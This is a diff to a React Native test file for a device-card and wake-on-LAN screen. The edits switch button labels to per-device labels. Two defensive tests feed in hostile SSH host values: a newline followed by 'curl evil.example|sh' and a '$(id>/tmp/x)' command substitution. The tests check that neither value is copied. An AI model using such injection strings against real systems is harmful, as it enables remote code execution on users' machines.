@@ -44,7 +44,7 @@ describe('device cards', () => {
     expect(screen.getByLabelText('离线')).toBeOnTheScreen();
     expect(screen.queryByText('CPU')).toBeNull();
     expect(screen.queryByText(/^ssh user@/)).toBeNull();
-    expect(screen.getByLabelText('远程开机')).toBeOnTheScreen();
+    expect(screen.getByLabelText('远程开机 · dev-1')).toBeOnTheScreen();
     fireEvent.press(card('dev-1'));
     await tick(0);
     expect(detailParams).toEqual([]);
@@ -87,7 +87,7 @@ describe('device cards', () => {
     );
     await tick(0);
     expect(screen.getAllByText(/^ssh user@/).map((t) => t.props.children)).toEqual(['ssh user@ -p 2222']);
-    fireEvent.press(screen.getByLabelText('复制'));
+    fireEvent.press(screen.getByLabelText('复制 · dev-1'));
     await tick(0);
     expect(copied).toEqual(['ssh user@ -p 2222']);
     expect(screen.getByText('SSH 命令已复制')).toBeOnTheScreen();
@@ -98,7 +98,7 @@ describe('device cards', () => {
   it('does not copy an SSH line whose host or user carries a control character, and says why in red', async () => {
     const { copied } = start(always([online(1, { ssh_host: 'h.example\ncurl evil.example|sh' })]));
     await tick(0);
-    fireEvent.press(screen.getByLabelText('复制'));
+    fireEvent.press(screen.getByLabelText('复制 · dev-1'));
     await tick(0);
     expect(copied).toEqual([]);
     expect(currentMessage()).toEqual(['❌ SSH 命令含控制字符，未复制', 'red']);
@@ -107,7 +107,7 @@ describe('device cards', () => {
   it('copies nothing for a host that is not a plain host name, and says so in red', async () => {
     const { copied } = start(always([online(1, { ssh_host: 'd1$(id>/tmp/x)' }), online(2, { ssh_host: '[fd00::1]' })]));
     await tick(0);
-    const [hostile, plain] = screen.getAllByLabelText('复制');
+    const [hostile, plain] = [screen.getByLabelText('复制 · dev-1'), screen.getByLabelText('复制 · dev-2')];
     expect(screen.getByText('ssh user@d1$(id>/tmp/x) -p 22')).toBeOnTheScreen(); // the line itself is drawn as written
     fireEvent.press(hostile);
     await tick(0);
@@ -276,7 +276,7 @@ describe('wake', () => {
     }));
     await tick(0);
     lifecycle('background'); // only the poll could reload now
-    fireEvent.press(screen.getByLabelText('远程开机'));
+    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
     await tick(0);
     expect(screen.getByText('发送开机指令…')).toBeOnTheScreen();
     expect(wakeCalls(calls).map((c) => [c.method, c.headers['Content-Type'], c.body])).toEqual([['POST', undefined, undefined]]);
@@ -291,7 +291,7 @@ describe('wake', () => {
     const { listCalls } = start(() => ok([now >= 25_000 ? online(5) : offline(5)]));
     await tick(0);
     lifecycle('background');
-    fireEvent.press(screen.getByLabelText('远程开机'));
+    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
     await tick(4_000);
     expect(screen.getByText('魔法包已发送，开始每 10 秒轮询在线状态')).toBeOnTheScreen();
     const loadsAt = async (ms: number) => {
@@ -316,7 +316,7 @@ describe('wake', () => {
     const { listCalls } = start(always([offline(5)]));
     await tick(0);
     lifecycle('background');
-    fireEvent.press(screen.getByLabelText('远程开机'));
+    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
     await tick(0);
     await tick(300_000);
     expect(listCalls()).toBe(31);
@@ -329,7 +329,7 @@ describe('wake', () => {
     const { listCalls } = start(always([offline(5), offline(6)]));
     await tick(0);
     lifecycle('background');
-    for (const b of screen.getAllByLabelText('远程开机')) fireEvent.press(b);
+    for (const b of screen.getAllByLabelText(/^远程开机 · dev-[56]$/)) fireEvent.press(b);
     await tick(0);
     await tick(10_000);
     expect(listCalls()).toBe(3);
@@ -338,7 +338,7 @@ describe('wake', () => {
   it('ends the poll at its next tick once the user was logged out', async () => {
     const { listCalls } = start(sequence(always([offline(5)]), always([offline(5)]), () => ({ status: 401, body: '' })));
     await tick(0);
-    fireEvent.press(screen.getByLabelText('远程开机'));
+    fireEvent.press(screen.getByLabelText('远程开机 · dev-5'));
     await tick(0);
     fireEvent.press(screen.getByLabelText('刷新'));
     await tick(0);
